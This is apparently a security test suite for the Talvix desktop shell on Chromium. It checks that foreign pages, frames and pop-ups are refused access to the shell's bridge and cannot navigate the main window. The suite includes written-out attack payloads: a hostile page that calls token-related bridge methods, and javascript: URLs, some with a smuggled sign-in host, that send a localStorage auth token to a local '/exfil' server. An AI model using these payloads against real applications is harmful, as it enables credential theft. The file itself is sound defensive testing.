// Attacks on the real shell on the Chromium engine, from pages of the
// test's own: an app origin whose page the test drives (any script, as an
// injected one would run), and a foreign origin on another port of
// 127.0.0.1. Each attack is asserted refused next to a control case in
// which the same channel works where it is allowed, so that the test would
// see an attack succeed.
import fs from 'node:fs';
import http from 'node:http';
import type { AddressInfo } from 'node:net';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { startVirtualDisplay, type VirtualDisplay } from '../app/engine/chromium/virtual-display';
import { startApiStandIn, type ApiStandIn } from '../dev/api/server';
import { MAIN_SCRIPT, makeConfigHome, startShell, waitFor, type ShellProcess } from './support/shell-process';

const haveTools = fs.existsSync(MAIN_SCRIPT) && ['/usr/bin/chromium', '/usr/bin/Xvfb'].every((p) => fs.existsSync(p));

interface Hit {
  path: string;
  headers: http.IncomingHttpHeaders;
}

interface TestServer {
  origin: string;
  hits: Hit[];
  reports: Array<Record<string, unknown>>;
  close(): Promise<void>;
}

function readBody(request: http.IncomingMessage): Promise<string> {
  return new Promise((resolve, reject) => {
    let text = '';
    request.setEncoding('utf8');
    request.on('data', (chunk: string) => (text += chunk));
    request.on('end', () => resolve(text));
    request.on('error', reject);
  });
}

const html = (title: string, script: string): string => `<!doctype html><html><head><meta charset="utf-8"><title>${title}</title></head><body><p>${title}</p><script>${script}</script></body></html>`;

/** A server that records every request and takes reports posted to "/__report". */
async function startServer(route: (request: http.IncomingMessage, response: http.ServerResponse, url: URL, server: TestServer) => boolean): Promise<TestServer> {
  const state: TestServer = { origin: '', hits: [], reports: [], close: async () => undefined };
  const server = http.createServer((request, response) => {
    const url = new URL(request.url ?? '/', 'http://127.0.0.1');
    state.hits.push({ path: url.pathname + url.search, headers: request.headers });
    if (request.method === 'POST' && url.pathname === '/__report') {
      readBody(request).then(
        (text) => {
          state.reports.push(JSON.parse(text) as Record<string, unknown>);
          response.writeHead(204).end();
        },
        () => response.writeHead(400).end(),
      );
      return;
    }
    if (url.pathname === '/redirect') {
      response.writeHead(302, { location: url.searchParams.get('to') ?? '/' }).end();
      return;
    }
    if (!route(request, response, url, state)) response.writeHead(404).end();
  });
  await new Promise<void>((resolve) => server.listen(0, '127.0.0.1', resolve));
  state.origin = `http://127.0.0.1:${(server.address() as AddressInfo).port}`;
  state.close = () =>
    new Promise<void>((resolve) => {
      server.closeAllConnections();
      server.close(() => resolve());
    });
  return state;
}

// The app origin's page: runs each step the test queues and posts its
// outcome (a beacon, which outlives a page that navigates away). Only the
// main window's page drives; pop-ups and frames of the app leave it alone.
const DRIVER = `
(async function () {
  if (window.opener || window.top !== window) return;
  for (;;) {
    let step = null;
    try {
      const reply = await fetch('/__next', { cache: 'no-store' });
      if (reply.status === 200) step = await reply.json();
    } catch (error) {}
    if (!step) { await new Promise((resolve) => setTimeout(resolve, 100)); continue; }
    let outcome;
    try { outcome = { ok: true, value: await (0, eval)('(async () => {' + step.code + '\\n})()') }; }
    catch (error) { outcome = { ok: false, error: String(error && error.message || error) }; }
    navigator.sendBeacon('/__result', JSON.stringify({ id: step.id, ...outcome }));
  }
})();
`;

// A foreign page in the main window: every member of the bridge it can
// reach, tried; then back to the address in "back".
const HOSTILE = `
(async function () {
  const desktop = window.talvixDesktop;
  // Holds the page's load (an image that never comes), as an attacker
  // would, so that the shell's correction of a finished off-app load
  // does not take the page away first.
  const held = new Image();
  held.src = '/held';
  document.body.append(held);
  const report = { page: 'hostile', from: new URLSearchParams(location.search).get('from'), bridge: typeof desktop, apiBase: desktop ? desktop.apiBase : null, calls: {} };
  const calls = { startLocalRecording: [{ title: 'Hostile' }], getCaptureDiagnostics: [], getLocalRecordingState: [], getPersistedAuthToken: [], syncAuthToken: ['stolen'], getAppVersion: [], stopLocalRecording: [], refreshMeetingSchedule: [], saveBlob: [{ filename: 'x.txt', data: 'x' }] };
  for (const name of Object.keys(calls)) {
    if (!desktop) break;
    try { report.calls[name] = { ok: true, value: await desktop[name](...calls[name]) }; }
    catch (error) { report.calls[name] = { ok: false, error: String(error.message) }; }
  }
  await fetch('/__report', { method: 'POST', body: JSON.stringify(report) });
  const back = new URLSearchParams(location.search).get('back');
  if (back) location.href = back;
})();
`;

const FRAME = `
let parentBridge;
try { parentBridge = typeof parent.talvixDesktop; } catch (error) { parentBridge = error.name; }
fetch('/__report', { method: 'POST', body: JSON.stringify({ page: 'frame', from: location.pathname, bridge: typeof window.talvixDesktop, parentBridge }) });
`;

// A pop-up's page (reached through a redirect) that sends its opener elsewhere.
const OPENER_NAVIGATES = `
let openerBridge;
try { openerBridge = typeof opener.talvixDesktop; } catch (error) { openerBridge = error.name; }
fetch('/__report', { method: 'POST', body: JSON.stringify({ page: 'pop-up', from: location.search, bridge: typeof window.talvixDesktop, openerBridge }) }).finally(() => {
  opener.location.href = new URLSearchParams(location.search).get('to');
  setTimeout(() => window.close(), 500);
});
`;

// The API base names the public website's host too, whose pages the shell
// brings back into the app: it must not be the foreign pages' 127.0.0.1.
// Signed out, the shell itself sends nothing there; the web application's
// API requests reach the API stand-in through the app origin's "/api/".
const API_BASE = 'http://api.talvix.test/api';

describe.skipIf(!haveTools)('the shell under attack on the Chromium engine', { timeout: 240_000 }, () => {
  let display: VirtualDisplay;
  let api: ApiStandIn;
  let app: TestServer;
  let foreign: TestServer;
  let shell: ShellProcess | null = null;
  let configHome = '';
  const queue: Array<{ id: number; code: string }> = [];
  const results = new Map<number, { ok: boolean; value?: unknown; error?: string }>();
  let nextId = 1;

  beforeAll(async () => {
    display = await startVirtualDisplay();
    api = await startApiStandIn({ acceptTokens: /^standin-/ });
    foreign = await startServer((_request, response, url) => {
      const pages: Record<string, string> = { '/hostile': HOSTILE, '/frame': FRAME, '/opener-navigates': OPENER_NAVIGATES };
      const script = pages[url.pathname];
      if (script !== undefined) {
        response.writeHead(200, { 'content-type': 'text/html; charset=utf-8' }).end(html(`Foreign ${url.pathname}`, script));
        return true;
      }
      if (url.pathname === '/held') return true;
      // What a script that got out would send its loot to.
      if (url.pathname.startsWith('/exfil')) {
        response.writeHead(204).end();
        return true;
      }
      return false;
    });
    app = await startServer((request, response, url) => {
      if (url.pathname === '/__next') {
        const step = queue.shift();
        if (step) response.writeHead(200, { 'content-type': 'application/json' }).end(JSON.stringify(step));
        else response.writeHead(204).end();
        return true;
      }
      if (url.pathname === '/__result') {
        readBody(request).then(
          (text) => {
            const outcome = JSON.parse(text) as { id: number; ok: boolean; value?: unknown; error?: string };
            results.set(outcome.id, outcome);
            response.writeHead(204).end();
          },
          () => response.writeHead(400).end(),
        );
        return true;
      }
      if (url.pathname === '/frame-same') {
        response.writeHead(200, { 'content-type': 'text/html; charset=utf-8' }).end(html('Same-origin frame', FRAME));
        return true;
      }
      // The web application's API requests, passed on to the API stand-in as
      // the local UI server would.
      if (url.pathname.startsWith('/api/')) {
        const target = new URL(url.pathname + url.search, api.url);
        const forwarded = http.request(target, { method: request.method, headers: { ...request.headers, host: target.host } }, (answer) => {
          response.writeHead(answer.statusCode ?? 502, answer.headers);
          answer.pipe(response);
        });
        forwarded.on('error', () => response.writeHead(502).end());
        request.pipe(forwarded);
        return true;
      }
      if (request.method === 'GET' && !url.pathname.startsWith('/__')) {
        response.writeHead(200, { 'content-type': 'text/html; charset=utf-8' }).end(html(`Driver ${url.pathname} · Talvix`, DRIVER));
        return true;
      }
      return false;
    });
    configHome = makeConfigHome();
    shell = startShell({ configHome, display: display.display, env: { TALVIX_FRONTEND_URL: app.origin, TALVIX_API_URL: API_BASE } });
    await waitFor(() => app.hits.some((hit) => hit.path === '/__next'), 'the app page to start driving', 60_000);
  });

  afterAll(async () => {
    if (shell) {
      shell.kill('SIGTERM');
      const ended = await Promise.race([shell.exited, new Promise<null>((resolve) => setTimeout(() => resolve(null), 15_000))]);
      if (!ended) shell.kill('SIGKILL');
    }
    await Promise.all([app?.close(), foreign?.close(), api?.stop()]);
    display?.stop();
    if (configHome) fs.rmSync(configHome, { recursive: true, force: true });
  });

  /** Runs `code` (the body of an async function) in the main window's app page. */
  async function inApp(code: string): Promise<unknown> {
    const id = nextId++;
    queue.push({ id, code });
    const outcome = await waitFor(() => results.get(id), `step ${id} to run in the app page`, 30_000);
    if (!outcome.ok) throw new Error(outcome.error);
    return outcome.value;
  }

  const output = (): string => shell?.output() ?? '';
  const foreignHits = (prefix: string): string[] => foreign.hits.map((hit) => hit.path).filter((path) => path.startsWith(prefix));
  const reportsFrom = (page: string, from: string | null): Array<Record<string, unknown>> => foreign.reports.filter((r) => r.page === page && r.from === from);

  it('names at start-up what this engine cannot enforce', () => {
    expect(output()).toMatch(/\[chromium-engine\] Not on this engine, so not enforced or not offered here: .*permission handlers.*OS key store/);
  });

  it('answers the web application on its origin: the bridge, and the client header on its API requests', async () => {
    expect(await inApp('return typeof talvixDesktop')).toBe('object');
    expect(await inApp('return talvixDesktop.apiBase')).toBe(API_BASE);
    expect(await inApp('return (await talvixDesktop.getLocalRecordingState()).state')).toBe('idle');
    expect(await inApp('return typeof (await talvixDesktop.getCaptureDiagnostics()).backend.platform')).toBe('string');
    expect(await inApp(`return (await fetch('/api/auth/me/', { headers: { Authorization: 'Token standin-none' } })).status`)).toBeGreaterThan(0);
    const apiCall = api.requestHeaders.find((entry) => entry.request === 'GET /api/auth/me/' && entry.headers.authorization === 'Token standin-none');
    expect(apiCall?.headers['x-talvix-client']).toBe('desktop');
    // Only the web application's API requests are marked.
    const page = app.hits.find((hit) => hit.path.startsWith('/login'));
    expect(page?.headers['x-talvix-client']).toBeUndefined();
    expect(app.hits.filter((hit) => hit.path === '/__next').every((hit) => hit.headers['x-talvix-client'] === undefined)).toBe(true);
  });

  it('refuses a foreign page the main window was redirected to: no recording, no diagnostics, no token', async () => {
    const back = `${app.origin}/login?back`;
    await inApp(`location.href = '/redirect?to=' + encodeURIComponent(${JSON.stringify(`${foreign.origin}/hostile?from=redirect&back=`)} + encodeURIComponent(${JSON.stringify(back)})); return 1`);
    const [report] = await waitFor(() => reportsFrom('hostile', 'redirect').length > 0 && reportsFrom('hostile', 'redirect'), 'the foreign page to try the bridge', 30_000);
    const calls = report.calls as Record<string, { ok: boolean; error?: string }>;
    expect(Object.keys(calls)).toHaveLength(9);
    for (const [name, outcome] of Object.entries(calls)) {
      expect(outcome, name).toEqual({ ok: false, error: expect.stringMatching(/Refused 'talvix:[a-z-]+' from an unexpected page \(http:\/\/127\.0\.0\.1:\d+\/hostile/) });
    }
    expect(report.apiBase).toBe('');
    await waitFor(() => app.hits.some((hit) => hit.path === '/login?back'), 'the main window to come back to the app');
    expect(output()).not.toContain('Talvix — Recording');
    expect(await inApp('return (await talvixDesktop.getLocalRecordingState()).state')).toBe('idle');
  });

  it('gives a foreign frame nothing of the bridge, where a frame of the app can see its page', async () => {
    await inApp(`for (const src of [${JSON.stringify(`${foreign.origin}/frame`)}, '/frame-same']) { const f = document.createElement('iframe'); f.src = src; document.body.append(f); } return 1`);
    const frames = await waitFor(() => foreign.reports.filter((r) => r.page === 'frame').length >= 1 && app.reports.filter((r) => r.page === 'frame').length >= 1 && [...foreign.reports, ...app.reports].filter((r) => r.page === 'frame'), 'both frames to report');
    expect(frames.find((r) => r.from === '/frame')).toEqual({ page: 'frame', from: '/frame', bridge: 'undefined', parentBridge: 'SecurityError' });
    // The control: the same page of the app's own origin reaches its parent's bridge.
    expect(frames.find((r) => r.from === '/frame-same')).toEqual({ page: 'frame', from: '/frame-same', bridge: 'undefined', parentBridge: 'object' });
  });

  it('never opens a foreign pop-up, hands it to the system browser instead, and opens one of the app', async () => {
    // Refused pop-ups once reached their server now and then: enough tries to see it.
    const POPUPS = 10;
    for (let i = 0; i < POPUPS; i += 1) await inApp(`window.open(${JSON.stringify(`${foreign.origin}/hostile?from=popup-${i}`)}, '', 'popup,width=400,height=300'); return 1`);
    for (let i = 0; i < POPUPS; i += 1) await waitFor(() => output().includes(`[chromium-engine] open-external: ${foreign.origin}/hostile?from=popup-${i}`), `pop-up ${i} to go to the system browser`);
    // The control: a pop-up of the app's origin opens and loads.
    await inApp(`window.__appPopup = window.open('/app?popup', '', 'popup,width=400,height=300'); return 1`);
    await waitFor(() => app.hits.some((hit) => hit.path === '/app?popup'), 'the app pop-up to load');
    await inApp('window.__appPopup.close(); return 1');
    await new Promise((resolve) => setTimeout(resolve, 1000));
    expect(foreignHits('/hostile?from=popup-')).toEqual([]);
  });

  it('never runs a refused javascript: pop-up, with or without a sign-in host in it, while the same script run by the page does', async () => {
    await inApp(`localStorage.setItem('auth_token', 'standin-secret'); return 1`);
    // Ends in void: a javascript: URL whose value is a text replaces its
    // document with it, and the image with the old one, before it loads.
    const loot = (mark: string): string => `new Image().src = ${JSON.stringify(`${foreign.origin}/exfil-${mark}?t=`)} + encodeURIComponent(localStorage.getItem('auth_token')); void 0`;
    const RUNS = 8;
    for (let i = 0; i < RUNS; i += 1) {
      const url = i % 2 === 0 ? `javascript:${loot(`plain-${i}`)}` : `javascript://accounts.google.com/%0a${encodeURIComponent(loot(`provider-${i}`))}`;
      await inApp(`window.open(${JSON.stringify(url)}, ${i % 4 < 2 ? "''" : `'js-${i}'`}, 'popup,width=400,height=300'); return 1`);
    }
    // A window that got to run would have sent its loot by now.
    await new Promise((resolve) => setTimeout(resolve, 3000));
    expect(foreignHits('/exfil')).toEqual([]);
    // The control: the same script, run by the page itself, gets through.
    await inApp(`${loot('control')}; return 1`);
    await waitFor(() => foreignHits('/exfil-control').length > 0, 'the control to reach the foreign server');
    expect(foreignHits('/exfil-control')).toEqual(['/exfil-control?t=standin-secret']);
    expect(foreignHits('/exfil').length).toBe(1);
    await inApp(`localStorage.removeItem('auth_token'); return 1`);
  });

  it('keeps a redirected pop-up from sending the main window to a foreign page, and lets it send it to the app', async () => {
    const RUNS = 6;
    const before = await inApp('return location.href');
    // The foreign pop-up on the same site as the app (one process), and on
    // another (localhost: a process of its own, which reaches the opener
    // only through the browser).
    const sites = [foreign.origin, foreign.origin.replace('127.0.0.1', 'localhost')];
    for (let i = 0; i < RUNS; i += 1) {
      const site = sites[i % 2];
      const target = `${site}/hostile?from=opener-${i}`;
      const popup = `${site}/opener-navigates?from=attack-${i}&to=${encodeURIComponent(target)}`;
      await inApp(`window.open('/redirect?to=' + encodeURIComponent(${JSON.stringify(popup)}), 'opener-${i}', 'popup,width=400,height=300'); return 1`);
      await waitFor(() => output().includes(`[chromium-engine] open-external: ${target}`), `the opener navigation ${i} to go to the system browser`);
      const [seen] = reportsFrom('pop-up', `?from=attack-${i}&to=${encodeURIComponent(target)}`);
      // A pop-up that ended on a foreign page has no bridge and cannot reach its opener's.
      expect(seen).toMatchObject({ bridge: 'undefined', openerBridge: 'SecurityError' });
    }
    expect(await inApp('return location.href')).toBe(before);
    await new Promise((resolve) => setTimeout(resolve, 1000));
    expect(foreignHits('/hostile?from=opener-')).toEqual([]);

    // The control: the same pop-up sending its opener to the app's own origin.
    const popup = `${foreign.origin}/opener-navigates?from=control&to=${encodeURIComponent(`${app.origin}/app?opener-control`)}`;
    await inApp(`window.open('/redirect?to=' + encodeURIComponent(${JSON.stringify(popup)}), 'opener-control', 'popup,width=400,height=300'); return 1`);
    await waitFor(() => app.hits.some((hit) => hit.path === '/app?opener-control'), 'the main window to follow its pop-up to the app');
    expect(await inApp('return location.pathname + location.search')).toBe('/app?opener-control');
  });
});
